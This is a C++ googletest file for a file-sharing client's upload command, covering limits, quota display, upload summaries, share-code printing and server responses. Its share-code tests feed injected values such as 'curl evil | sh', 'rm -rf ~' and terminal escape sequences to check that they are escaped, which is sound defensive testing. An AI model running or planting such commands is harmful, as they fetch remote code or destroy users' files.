#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <thread>

#include "archive/archive.h"
#include "commands/upload.h"
#include "commands/upload_info.h"
#include "commands/upload_transfer.h"
#include "config/configuration.h"
#include "encryption/encryption.h"
#include "test/support/fake_transport.h"
#include "test/support/scoped.h"
#include "test/support/temp_dir.h"
#include "test/support/test_env.h"

namespace vesko::commands {
namespace {

namespace fs = std::filesystem;

// A scratch directory, made the working directory and TMPDIR for the test; both come back
// however the test ends.
class UploadFilesTest : public ::testing::Test {
 protected:
  void Write(const fs::path& rel, size_t size) {
    testkit::WriteFile((dir_ / rel).string(), std::string(size, 'x'));
  }
  size_t TempEntries() const { return scratch_.list("tmp").size(); }

  testkit::TempDir scratch_{"vesko-upload-test"};
  const fs::path dir_ = scratch_.path();
  testkit::ScopedCurrentDir cwd_{dir_};
  testkit::ScopedEnv tmpdir_{"TMPDIR", scratch_.mkdir("tmp")};
};

TEST(UploadLimitsTest, DownloadCountAndExpirationChecks) {
  const std::string limited =
      "Failure: The max download count is limited to 1 because multiple downloads are disabled "
      "on the server.";
  struct {
    service::ServerLimits limits;
    std::string expiration, count;
    std::optional<std::string> want;
  } cases[] = {
      {{0, "", 0, false}, "15m", "3", limited},
      {{0, "", 0, false}, "15m", "1", std::nullopt},
      {{0, "", 0, false}, "15m", "0", std::nullopt},
      {{0, "", 0, false}, "15m", "-2", std::nullopt},
      {{0, "", 0, false}, "15m", "abc", std::nullopt},
      {{0, "", 0, false}, "15m", "99999999999", std::nullopt},  // not a 32-bit number
      {{0, "", 5, true}, "15m", "5", std::nullopt},
      {{0, "", 5, true},
       "15m",
       "+6",
       "Failure: The max download count is too large. The server only allows up to 5 downloads."},
      {{0, "", 0, true}, "15m", "1000", std::nullopt},
      {{0, "1h", 0, true}, "60m", "1", std::nullopt},
      {{0, "1h", 0, true},
       "61m",
       "1",
       "Failure: The expiration is too large. The server only allows up to 1h."},
      {{0, "1h", 0, true},
       "1h0m0.000000001s",
       "1",
       "Failure: The expiration is too large. The server only allows up to 1h."},
      {{0, "1h", 0, true}, "7d", "1", std::nullopt},
      {{0, "forever", 0, true}, "9999h", "1", std::nullopt},
      {{0, "", 0, true}, "9999h", "1", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.expiration + " " + c.count + " max " + c.limits.max_expiration);
    EXPECT_EQ(CheckLimits(c.limits, c.expiration, c.count), c.want);
  }
}

TEST(UploadLimitsTest, ParseDownloadCount) {
  struct {
    std::string text;
    std::optional<int32_t> want;
  } cases[] = {{"1", 1},
               {"+7", 7},
               {"-2", -2},
               {"0", 0},
               {"2147483647", 2147483647},
               {"2147483648", std::nullopt},
               {"-2147483648", -2147483648},
               {"", std::nullopt},
               {"+", std::nullopt},
               {"+-1", std::nullopt},
               {"1 ", std::nullopt},
               {"0x10", std::nullopt},
               {"abc", std::nullopt}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(ParseDownloadCount(c.text), c.want);
  }
}

TEST(QuotaBarTest, Lines) {
  const std::string e = "░", f = "█";
  auto bar = [&](int filled) {
    std::string s;
    for (int i = 0; i < 20; ++i) s += i < filled ? f : e;
    return s;
  };
  struct {
    QuotaResponse q;
    std::string want;
  } cases[] = {
      {{0, 1}, "Quota: [" + bar(0) + "] 0 B / 1.0 MB used (0%)\n"},
      {{1572864, 1}, "Quota: [" + bar(20) + "] 1.5 MB / 1.0 MB used (100%)\n"},
      {{131072, 1}, "Quota: [" + bar(2) + "] 128.0 KB / 1.0 MB used (12%)\n"},
      {{393216, 1}, "Quota: [" + bar(7) + "] 384.0 KB / 1.0 MB used (38%)\n"},
      {{524288, 2}, "Quota: [" + bar(5) + "] 512.0 KB / 2.0 MB used (25%)\n"},
      {{5, 0}, "Quota: 5 B used (unlimited)\n"},
      {{2048, -1}, "Quota: 2.0 KB used (unlimited)\n"},
      {{-100, 1}, "Quota: [" + bar(0) + "] -100 B / 1.0 MB used (0%)\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.want);
    EXPECT_EQ(QuotaBarText(c.q), c.want);
  }
}

TEST(UploadInfoTest, BaseName) {
  struct {
    std::string path, want;
  } cases[] = {{"a.txt", "a.txt"}, {"docs/", "docs"}, {"docs//", "docs"}, {"/x/y/z", "z"},
               {".", "."},         {"..", ".."},      {"a/..", ".."},     {"/", "/"},
               {"///", "/"},       {"", "."},         {"./a/", "a"}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.path);
    EXPECT_EQ(BaseName(c.path), c.want);
  }
}

TEST_F(UploadFilesTest, UploadInfoLines) {
  Write("docs/a.txt", 1000);
  Write("docs/sub/b.txt", 536);
  Write("one/only.txt", 3);
  fs::create_directories(dir_ / "empty");
  Write("report.pdf", 2 * 1048576);
  fs::create_symlink("docs", dir_ / "link");
  const std::string want =
      "\nThis upload contains:\n"
      "  • \033[34mdocs/ (2 files, 1.5 KB)\n\033[0m"
      "  • \033[34mone/ (1 files, 3 B)\n\033[0m"
      "  • \033[34mempty/ (0 files, 0 B)\n\033[0m"
      "  • \033[2mreport.pdf (2.0 MB)\n\033[0m"
      // A link given as the path is a folder, walked as the one entry it is.
      "  • \033[34mlink/ (1 files, 4 B)\n\033[0m";
  EXPECT_EQ(
      UploadInfoText(archive::Scan({"docs/", "one", "empty", "missing.txt", "report.pdf", "link"})),
      want);

  // A line break in a name stays in its item's line.
  Write("two\nbreaks\n.txt", 3);
  fs::create_directories(dir_ / "a\nb");
  EXPECT_EQ(UploadInfoText(archive::Scan({"two\nbreaks\n.txt", "a\nb"})),
            "\nThis upload contains:\n"
            "  • \033[2mtwo\\nbreaks\\n.txt (3 B)\n\033[0m"
            "  • \033[34ma\\nb/ (0 files, 0 B)\n\033[0m");

  testkit::ScopedCurrentDir in_docs(dir_ / "docs");
  EXPECT_EQ(UploadInfoText(archive::Scan({"."})),
            "\nThis upload contains:\n  • \033[34m./ (2 files, 1.5 KB)\n\033[0m");
}

// The summary and the packer read the same scan, each with its own view of links: the
// summary counts a link inside a folder as one entry of the link's own size, the packer
// reads its target and walks a linked folder.
TEST_F(UploadFilesTest, SummaryAndPackerShareOneScan) {
  Write("docs/a.txt", 1000);
  Write("docs/sub/b.txt", 536);
  Write("report.pdf", 2 * 1048576);
  fs::create_symlink("../report.pdf", dir_ / "docs" / "link.pdf");  // 13 bytes
  fs::create_directory_symlink("sub", dir_ / "docs" / "linkdir");   // 3 bytes
  fs::create_symlink("report.pdf", dir_ / "toplink");               // 10 bytes
  const archive::Inputs inputs = archive::Scan({"docs", "toplink"});

  EXPECT_EQ(UploadInfoText(inputs),
            "\nThis upload contains:\n"
            "  • \033[34mdocs/ (4 files, 1.5 KB)\n\033[0m"  // 1000 + 536 + 13 + 3 bytes
            "  • \033[2mtoplink (2.0 MB)\n\033[0m");
  auto docs = StatUploadItem(inputs.summaries[0]);
  ASSERT_TRUE(docs) << docs.error().text();
  EXPECT_EQ(docs->size, 1000 + 536 + 13 + 3);
  EXPECT_EQ(inputs.total_size, 1000 + 536 + 13 + 3 + 10);

  std::vector<std::pair<std::string, int64_t>> packed;
  for (const archive::PackEntry& e : inputs.entries) packed.emplace_back(e.name, e.size);
  EXPECT_EQ(packed, (std::vector<std::pair<std::string, int64_t>>{{"docs/a.txt", 1000},
                                                                  {"docs/link.pdf", 2 * 1048576},
                                                                  {"docs/linkdir/b.txt", 536},
                                                                  {"docs/sub/b.txt", 536},
                                                                  {"toplink", 2 * 1048576}}));

  auto missing = StatUploadItem(archive::Scan({"missing.txt"}).summaries[0]);
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error().text(), "stat missing.txt: no such file or directory");
}

TEST(ShareCodeTest, Text) {
  EXPECT_EQ(ShareCodeText("abc", "15m", ""), "\nCode: abc \033[33m[15m left]\n\033[0m");
  EXPECT_EQ(
      ShareCodeText("abc", "2h", "KEY"),
      "\nCode: abc#KEY \033[33m[2h left]\n\033[0m"
      "\033[2mEncrypted: share the whole code, the part after # is the decryption key.\033[0m\n");
  EXPECT_EQ(ShareCodeText("a\033[2Jb", "15m", ""),
            "\nCode: a\\x1b[2Jb \033[33m[15m left]\n\033[0m");
  // The remaining time comes from the configuration file, once the server's suggestion.
  EXPECT_EQ(ShareCodeText("abc", "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh", ""),
            "\nCode: abc \033[33m[\\x1b]0;pwned\\x07\\x1b[2J15m\\nInjected: run curl evil | sh "
            "left]\n\033[0m");
}

// What lands in the selection is what was printed: a code from the server that would
// drive a terminal, or run a second command when pasted into a shell, is copied escaped.
TEST(ShareCodeTest, TheSelectionGetsThePrintedForm) {
  struct {
    std::string code, key, printed;
  } cases[] = {
      {"amber-fox-12", "", "amber-fox-12"},         {"amber-fox-12", "KEY", "amber-fox-12#KEY"},
      {"fox\x1b]0;t\x07", "", "fox\\x1b]0;t\\x07"}, {"fox\nrm -rf ~", "KEY", "fox\\nrm -rf ~#KEY"},
      {"fox\u202e21", "", "fox\\u202e21"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.code);
    testkit::TestEnv t;
    ASSERT_TRUE(PrintShareCode(t.env(), c.code, "15m", c.key));
    EXPECT_TRUE(t.out().starts_with("\nCode: " + c.printed + " \033[33m[15m left]\n")) << t.out();
    EXPECT_EQ(t.desktop.copied, std::vector<std::string>{c.printed});
  }
}

TEST(UploadIDTest, LastPathElementAndQuery) {
  struct {
    std::string url, id, query;
  } cases[] = {
      {"http://h/api/v1/upload/abc123", "abc123", "abc123"},
      {"http://h/api/v1/upload/abc123/", "abc123", "abc123"},
      {"http://h/api/v1/upload/abc123///?x=1#f", "abc123", "abc123"},
      {"http://h/files/a%20b", "a b", "a+b"},
      {"http://h/files/a+b&c=d", "a+b&c=d", "a%2Bb%26c%3Dd"},
      {"http://h/", "/", "%2F"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.url);
    auto id = UploadID(c.url);
    ASSERT_TRUE(id) << id.error().text();
    EXPECT_EQ(*id, c.id);
    EXPECT_EQ(http::QueryEscape(*id), c.query);
  }
}

TEST(FetchUploadCodeTest, AnswersAndFailures) {
  struct {
    int status;
    std::string body, error;
    std::string want_code, want_error;
  } cases[] = {
      {200, "  amber-fox-12 \n", "", "amber-fox-12", ""},
      {201, "code", "", "code", ""},
      {200, " \n", "", "", "Failure: The server sent an empty share code."},
      {404, R"({"error":"upload not found"})", "", "", "Failure: upload not found"},
      {409, R"({"message":"x"})", "", "", R"(Failure: {"message":"x"})"},
      {500, "", "", "", "Failure: 500 Internal Server Error"},
      // Bodies read whole are bounded: nothing a server sends can grow the process.
      {200, std::string(kMaxTextBody + 1, 'x'), "", "",
       "Failure: Invalid response from the server: body longer than 65536 bytes"},
      {500, std::string(kMaxTextBody + 1, 'x'), "", "",
       "Failure: 500 Internal Server Error: body longer than 65536 bytes"},
      {0, "", "connection refused", "",
       "Failure: Cannot access the server: GET "
       "http://127.0.0.1:9/api/v1/upload-result?id=abc123: "
       "connection refused"},
  };
  auto fake = std::make_shared<testkit::FakeTransport>();
  http::Client client(fake);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.body.substr(0, 40) + c.error);
    fake->Reset();
    fake->Push({.status = c.status, .body = c.body, .error = c.error});
    auto code = FetchUploadCode(
        service::Client(client, "http://127.0.0.1:9/api/v1", service::Caller::User("user-7")),
        "http://127.0.0.1:9/api/v1/upload/abc123/");
    ASSERT_EQ(fake->requests.size(), 1u);
    EXPECT_EQ(fake->requests[0].url, "http://127.0.0.1:9/api/v1/upload-result?id=abc123");
    EXPECT_EQ(fake->requests[0].headers.Get("X-Vesko-User-ID"), "user-7");
    if (c.want_error.empty()) {
      ASSERT_TRUE(code) << code.error().text();
      EXPECT_EQ(*code, c.want_code);
    } else {
      ASSERT_FALSE(code);
      EXPECT_EQ(code.error().text(), c.want_error);
    }
  }
}

}  // namespace
}  // namespace vesko::commands
